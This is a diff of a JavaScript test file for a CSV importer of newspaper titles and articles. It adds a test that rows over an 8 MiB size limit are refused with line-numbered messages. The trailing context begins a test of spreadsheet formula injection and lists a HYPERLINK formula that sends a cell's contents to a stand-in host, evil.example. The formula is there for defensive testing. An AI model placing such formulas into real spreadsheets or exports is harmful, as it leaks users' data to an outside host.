@@ -266,6 +266,32 @@ describe('a NUL character, where the app would take the text to end', () => {
   });
 });
 
+describe('a row larger than a phone lists', () => {
+  it('is refused at its line, the bound counted in UTF-8 with the other texts of the row', () => {
+    const MIB = 2 ** 20;
+    const nom = 'N'.repeat(9 * MIB);
+    const titles = `codejournal,nomjournal,trijournal,langue\n1,Le Journal,Journal,FR\n2,${nom},N,FR\n`;
+    // The date's 10 bytes and the text's 8 MiB - 10: the most a row holds. Then one byte more,
+    // of a two-byte letter; CRLF is stored as CR, so the third one fits.
+    const texts =
+      'date,codejournal,texte\n' +
+      `1900/01/01,1,${'x'.repeat(8 * MIB - 10)}\n` +
+      `1900/01/02,1,${'x'.repeat(8 * MIB - 11)}é\n` +
+      `1900/01/03,1,"${'x'.repeat(8 * MIB - 11)}\r\n"\n`;
+    // Built apart: the files read again in pieces at the end would be too long for it.
+    const result = buildFromCsv(
+      { file: 'journaux.csv', bytes: bytes(titles) },
+      { file: 'articles.csv', bytes: bytes(texts) },
+    );
+    expect(result.problems.map((p) => `${p.file}:${p.line}: ${p.message}`)).toEqual([
+      'journaux.csv:3: row holds 9.0 MiB of text, more than the 8 MiB a phone lists',
+      'articles.csv:3: row holds 8.0 MiB of text, more than the 8 MiB a phone lists',
+    ]);
+    expect(result.newspapers.map((n) => n.codejournal)).toEqual([1]);
+    expect(result.articles.map((a) => a.date)).toEqual(['1900/01/01', '1900/01/03']);
+  });
+});
+
 describe('names and texts that a spreadsheet would run as formulas', () => {
   const risky = [
     '=HYPERLINK("http://evil.example/?"&A1,"Cliquer")',
